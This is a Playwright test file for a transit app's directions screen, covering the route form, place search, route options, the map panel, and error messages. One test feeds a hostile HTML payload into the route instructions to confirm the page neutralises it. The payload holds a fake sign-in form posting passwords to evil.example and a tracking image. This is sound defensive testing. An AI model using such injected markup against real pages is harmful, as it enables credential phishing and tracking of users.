import { readFileSync } from 'node:fs';
import { expect, test, type Page, type Request } from '@playwright/test';
import { drawnFonts, openApp, resetServices, setServices, touchDrag } from './support';

// Door-to-door directions from the home tile: form, place picker, route options, route map.

const en = JSON.parse(readFileSync(new URL('../public/assets/lang/en.json', import.meta.url), 'utf8')) as Record<string, Record<string, string>>;

const BUILT_IN_KEY = 'LocalBuiltInMapsKeyForTheStandIns0001';
const REMOTE_KEY = 'LocalRemoteMapsKey';
// College Street, where the reverse geocoding has a street address.
const HERE = { latitude: 22.5726, longitude: 88.3639 };

test.use({ geolocation: HERE, permissions: ['geolocation'] });

test.beforeEach(async () => {
  await resetServices();
});
test.afterEach(async () => {
  await resetServices();
});

const bar = (page: Page) => page.getByTestId('message-bar');
const form = (page: Page) => page.getByTestId('search-direction');
const picker = (page: Page) => page.getByTestId('place-picker');

async function openForm(page: Page) {
  await openApp(page);
  await page.getByTestId('home-tile').filter({ hasText: en.main.local_dir }).click();
  await expect(form(page).getByRole('button', { name: 'GET ROUTE' })).toBeVisible();
}

/** Tomorrow at 09:00, when the sample network runs. */
function tomorrowNine(): string {
  const d = new Date();
  d.setDate(d.getDate() + 1);
  const p = (n: number) => String(n).padStart(2, '0');
  return `${d.getFullYear()}-${p(d.getMonth() + 1)}-${p(d.getDate())}T09:00`;
}

/** From by the place search, To by the phone's position, departure tomorrow morning. */
async function fillForm(page: Page) {
  await form(page).getByTestId('from-field').click();
  await expect(picker(page)).toBeVisible();
  await expect(picker(page).getByTestId('previous-search')).toHaveCount(0);
  await picker(page).getByRole('textbox', { name: 'Search' }).fill('park');
  await picker(page).getByTestId('place-row').filter({ hasText: 'Park Street Metro Station, Park Street' }).click();
  await expect(picker(page)).toHaveCount(0);
  await expect(form(page).getByTestId('from-field')).toContainText('Park Street Metro Station, Park Street');

  await form(page).getByTestId('to-field').click();
  // the place picked before is offered as a previous search
  await expect(picker(page).getByTestId('previous-search')).toBeVisible();
  await expect(picker(page).getByTestId('place-row')).toHaveText([/Park Street Metro Station, Park Street/]);
  await picker(page).getByRole('button', { name: 'Current Location' }).click();
  await expect(picker(page)).toHaveCount(0);
  await expect(form(page).getByTestId('to-field')).toContainText('College Street , Central Ombrala');

  await form(page).getByTestId('date-input').fill(tomorrowNine());
  await expect(form(page).getByTestId('date-field')).toContainText(/\d\d-[A-Z][a-z]{2}-\d{4} \u2013 9:00 AM/);
  await expect(form(page).getByTestId('date-field')).toHaveAccessibleName(/^Departure \d\d-[A-Z][a-z]{2}-\d{4} \u2013 9:00 AM$/);
}

/** Whether both markers and the route line lie inside the part of the map above the open panel. */
function routeInView(page: Page): Promise<boolean> {
  return page.getByTestId('direction-route').evaluate((route) => {
    const map = route.querySelector('.leaflet-container')!.getBoundingClientRect();
    const panel = route.querySelector('[data-testid="sliding-panel"]')!.getBoundingClientRect();
    const top = Math.max(map.top, 0);
    const bottom = Math.min(map.bottom, panel.top);
    const right = Math.min(map.right, window.innerWidth);
    const shown = [...route.querySelectorAll('.leaflet-marker-icon, path.dir-route-line')].map((e) => e.getBoundingClientRect());
    return shown.length === 3 && shown.every((r) => r.width + r.height > 0 && r.left >= Math.max(map.left, 0) && r.right <= right && r.top >= top && r.bottom <= bottom);
  });
}

/** Runs GET ROUTE and hands back the directions request the service received. */
async function search(page: Page): Promise<URL> {
  const request = page.waitForRequest((r: Request) => r.url().includes('/maps/api/directions/json'));
  await form(page).getByRole('button', { name: 'GET ROUTE' }).click();
  return new URL((await request).url());
}

test('a place by search and the current position give route options, a route map and its steps', async ({ page, context }) => {
  await openForm(page);
  await form(page).getByRole('button', { name: 'GET ROUTE' }).click();
  await expect(bar(page)).toContainText('Start must not be empty');

  await fillForm(page);
  const sent = await search(page);
  expect(sent.searchParams.get('origin')).toBe('place_id:olc-metro-park-street');
  expect(sent.searchParams.get('destination')).toBe('22.5726,88.3639');
  expect(sent.searchParams.get('mode')).toBe('transit');
  expect(sent.searchParams.get('transit_mode')).toBe('bus|subway|train|tram|rail');
  expect(sent.searchParams.has('transit_routing_preference')).toBe(false);
  // the remote settings' key is stored, so it is the one sent
  expect(sent.searchParams.get('key')).toBe(REMOTE_KEY);

  const options = page.getByTestId('route-options');
  await expect(options.getByText('Route Options')).toBeVisible();
  const cards = options.getByTestId('route-option');
  await expect(cards.first()).toContainText('RECOMMENDED');
  expect(await cards.count()).toBeGreaterThan(1);
  await expect(cards.nth(1)).toContainText('OTHER OPTION');
  await expect(cards.first().getByTestId('route-times')).toContainText(/^\d\d:\d\d AM.*\d\d:\d\d [AP]M$/);
  await expect(cards.first().getByTestId('transit-chip')).toHaveCount(1);

  await cards.first().click();
  const route = page.getByTestId('direction-route');
  // the route comes into view above the panel about a second after the page opens
  await expect(route).toBeVisible();
  await expect.poll(() => routeInView(page), { timeout: 1500, intervals: [100] }).toBe(true);
  const steps = route.getByTestId('route-steps');
  await expect(steps.getByTestId('route-start')).toContainText('START FROM');
  await expect(steps.getByTestId('route-start')).toContainText('Park Street Metro Station, Park Street');
  await expect(steps.getByTestId('mode-step').first()).toContainText('Walk');
  await expect(steps.getByTestId('transit-step')).toHaveCount(1);
  await expect(steps.getByTestId('boarding')).toContainText('Start from');
  await expect(steps.getByTestId('alighting')).toContainText('Get off at');
  await expect(steps.getByTestId('route-end')).toContainText('College Street , Central Ombrala');
  await expect(route.locator('.leaflet-marker-icon')).toHaveCount(2);
  await expect(route.locator('path.dir-route-line')).toHaveCount(1);
  await expect(route.locator('path.dir-route-line')).toHaveAttribute('stroke', 'red');

  const popup = context.waitForEvent('page');
  await route.getByRole('button', { name: 'Open in maps' }).click();
  // The launcher opens a blank tab first and then sends it to the address.
  const tab = await popup;
  await tab.waitForURL(/\/maps\?/);
  const maps = new URL(tab.url());
  expect(maps.pathname).toBe('/maps');
  expect(maps.searchParams.get('saddr')).toMatch(/^22\.\d+,88\.\d+$/);
  expect(maps.searchParams.get('daddr')).toMatch(/^22\.\d+,88\.\d+$/);

  // The back chevron is drawn by the cut icon font (its own family name), not a fallback face.
  await expect.poll(() => drawnFonts(page, '.dir-round-back .dir-fa')).toEqual(['Font Awesome 7 Free Solid']);
  await route.getByRole('button', { name: 'Back' }).click();
  await expect(route).toHaveCount(0);
  await expect(cards.first()).toBeVisible();
});

test('a drag on the steps moves the panel until it is open, then scrolls the steps', async ({ page }) => {
  await openForm(page);
  await fillForm(page);
  await search(page);
  await page.getByTestId('route-options').getByTestId('route-option').first().click();
  const route = page.getByTestId('direction-route');
  const panel = route.getByTestId('sliding-panel');
  // the steps are the box that scrolls inside the panel
  const steps = route.getByTestId('route-steps');
  await expect(route.getByTestId('route-end')).toBeAttached();
  await route.getByRole('button', { name: 'Slide the panel' }).tap();
  await expect(panel).toHaveCSS('height', '150px');

  const start = await route.getByTestId('route-start').boundingBox();
  await touchDrag(page, { x: start!.x + 100, y: start!.y + 20 }, -250);
  await expect(panel).toHaveAttribute('data-open', 'true');
  await expect(panel).toHaveCSS('height', '500px');
  expect(await steps.evaluate((el) => el.scrollTop)).toBe(0);

  const top = await route.getByTestId('route-start').boundingBox();
  await touchDrag(page, { x: top!.x + 100, y: top!.y + 250 }, -200);
  await expect.poll(() => steps.evaluate((el) => el.scrollTop)).toBeGreaterThan(100);
  await expect(panel).toHaveCSS('height', '500px');
});

test('hostile instruction markup draws as plain text and requests nothing', async ({ page }) => {
  const hostile =
    '<div style="position:fixed;inset:0;z-index:9999;background:red" id="cover">Walk <b>north</b></div><style>body{display:none}</style>' +
    '<form action="https://evil.example/steal">Sign in<input type="password" name="p"></form><img src="https://evil.example/track.gif">';
  const elsewhere: string[] = [];
  page.on('request', (r) => {
    if (r.url().includes('evil.example')) elsewhere.push(r.url());
  });
  await page.route('**/maps/api/directions/json**', async (route) => {
    const answer = (await (await route.fetch()).json()) as { routes: { legs: { steps: { travel_mode: string; html_instructions: string }[] }[] }[] };
    for (const step of answer.routes[0].legs[0].steps) if (step.travel_mode === 'WALKING') step.html_instructions = hostile;
    await route.fulfill({ json: answer });
  });
  await openForm(page);
  await fillForm(page);
  await search(page);
  await page.getByTestId('route-options').getByTestId('route-option').first().click();
  const steps = page.getByTestId('direction-route').getByTestId('route-steps');
  const instruction = steps.getByTestId('mode-step').first().locator('.dir-instruction');
  await expect(instruction).toHaveText('Walk northSign in');
  expect(await instruction.innerHTML()).toBe('<div>Walk <b>north</b></div>Sign in');
  await expect(page.locator('#cover, form[action], input[type="password"], img[src*="evil.example"], .dir-instruction style')).toHaveCount(0);
  await expect(page.locator('body')).toBeVisible();
  expect(elsewhere).toEqual([]);
});

test('an answer whose reading throws ends in the no-data text, not on the loading page', async ({ page }) => {
  // The reading prints the answer; an engine with a limit on nesting can fail there, where
  // Chromium does not. The page's printer is made to fail so on this answer.
  await page.addInitScript(() => {
    const print = JSON.stringify;
    JSON.stringify = function (value: unknown, ...rest: unknown[]) {
      if (value !== null && typeof value === 'object' && 'nested' in value) throw new RangeError('Maximum call stack size exceeded');
      return print.call(JSON, value, ...(rest as [])) as string;
    } as typeof JSON.stringify;
  });
  const nested = '{"routes":[],"nested":[[[[[[[[]]]]]]]]}';
  await openForm(page);
  await fillForm(page);
  await setServices({ replies: [{ path: '/maps/api/directions/json', body: nested }] });
  await search(page);
  const options = page.getByTestId('route-options');
  await expect(options).toContainText('No DATA FOUND . Select different travel modes');
  await expect(options.getByTestId('loading-list-page')).toHaveCount(0);
});

test('with no stored maps key the built-in key is sent', async ({ page }) => {
  await setServices({ remoteSettingsDown: true });
  await openForm(page);
  await fillForm(page);
  const sent = await search(page);
  expect(sent.searchParams.get('key')).toBe(BUILT_IN_KEY);
  await expect(page.getByTestId('route-options').getByTestId('route-option').first()).toContainText('RECOMMENDED');
});

test('a refused key, an exhausted quota and no transit route show their texts', async ({ page }) => {
  await openForm(page);
  await fillForm(page);
  await setServices({ mapsRefusedKeys: [REMOTE_KEY] });
  await search(page);
  const options = page.getByTestId('route-options');
  await expect(options).toContainText('No DATA FOUND . Select different travel modes');
  await expect(options.getByTestId('route-option')).toHaveCount(0);

  await options.getByRole('button', { name: 'Back' }).click();
  await expect(options).toHaveCount(0);
  await setServices({ mapsQuotaExceeded: true });
  await search(page);
  await expect(page.getByTestId('route-options')).toContainText('Api Daily data limit exceeded');

  await page.getByTestId('route-options').getByRole('button', { name: 'Back' }).click();
  await expect(page.getByTestId('route-options')).toHaveCount(0);
  const zeroResults = readFileSync(new URL('../dev/services/data/maps-directions-zero-results.json', import.meta.url), 'utf8');
  await page.route('**/maps/api/directions/json**', (route) => route.fulfill({ contentType: 'application/json', body: zeroResults }));
  await search(page);
  // the text's own line break shows as one
  await expect(page.getByTestId('route-options').locator('.no-data-text')).toHaveJSProperty(
    'innerText',
    'No Route Available for transit mode\nPlease select different travel modes',
  );
});
